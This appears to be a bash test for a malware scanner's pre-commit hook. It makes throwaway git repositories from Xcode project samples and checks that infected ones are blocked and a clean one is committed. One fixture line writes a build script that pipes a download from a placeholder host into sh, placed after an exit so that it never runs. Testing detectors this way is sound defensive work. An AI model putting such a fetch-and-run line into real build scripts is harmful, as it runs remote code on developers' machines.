#!/usr/bin/env bash
# Debian's pre-commit with this repository's hook, in throwaway git repositories: the commit of
# an infected sample is blocked, the commit of a clean one goes through.
set -euo pipefail
root=$(cd "$(dirname "$0")/../.." && pwd)
scanner_dir=$(cd "$1" && pwd)
export PATH="$scanner_dir:$PATH"
rev=$(git -C "$root" rev-parse HEAD)
if ! git -C "$root" cat-file -e "$rev:.pre-commit-hooks.yaml" 2>/dev/null; then
    echo "pre-commit: .pre-commit-hooks.yaml is not committed yet; skipped"
    exit 0
fi
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
export PRE_COMMIT_HOME="$work/cache" GIT_AUTHOR_NAME=test GIT_AUTHOR_EMAIL=test@example.invalid \
       GIT_COMMITTER_NAME=test GIT_COMMITTER_EMAIL=test@example.invalid
# A project whose phase runs a script file that downloads and runs a stage: only the build-script
# analysis finds it, and only when it resolves the script from the folder the hook scans, ".".
referenced="$work/ReferencedScript.src"
mkdir -p "$referenced/App.xcodeproj" "$referenced/scripts"
cp "$root/samples/CleanApp/CleanApp.xcodeproj/project.pbxproj" "$referenced/App.xcodeproj/"
sed -i 's|shellScript = ".*";$|shellScript = "\\"${SRCROOT}/scripts/tool.sh\\"\\n";|' \
    "$referenced/App.xcodeproj/project.pbxproj"
grep -q 'scripts/tool.sh' "$referenced/App.xcodeproj/project.pbxproj"
printf '#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n' > "$referenced/scripts/tool.sh"
attempt() {
    local sample=$1 repo="$work/$1"
    git init -q "$repo"
    if [ -d "$root/samples/$sample" ]; then
        cp -r "$root/samples/$sample/." "$repo/"
    else
        cp -r "$work/$sample.src/." "$repo/"
    fi
    cat > "$repo/.pre-commit-config.yaml" <<YAML
repos:
  - repo: $root
    rev: $rev
    hooks:
      - id: quillon-scan
YAML
    (cd "$repo" && pre-commit install >/dev/null && git add -A &&
        git commit -q -m "Add $sample" > "$work/$sample.log" 2>&1)
}
if attempt SettingPayload; then
    echo "pre-commit: the infected sample was committed" >&2
    cat "$work/SettingPayload.log" >&2
    exit 1
fi
grep -q "Build setting run as a script" "$work/SettingPayload.log" ||
    { echo "pre-commit: the hook's output does not name the finding" >&2; cat "$work/SettingPayload.log" >&2; exit 1; }
if attempt ReferencedScript; then
    echo "pre-commit: the project whose phase runs an infected script was committed" >&2
    cat "$work/ReferencedScript.log" >&2
    exit 1
fi
grep -q "Downloaded content executed" "$work/ReferencedScript.log" ||
    { echo "pre-commit: the hook's output does not name the finding" >&2; cat "$work/ReferencedScript.log" >&2; exit 1; }
attempt CleanApp || { echo "pre-commit: the clean sample was blocked" >&2; cat "$work/CleanApp.log" >&2; exit 1; }
echo "pre-commit: the infected commit is blocked, the clean one goes through"
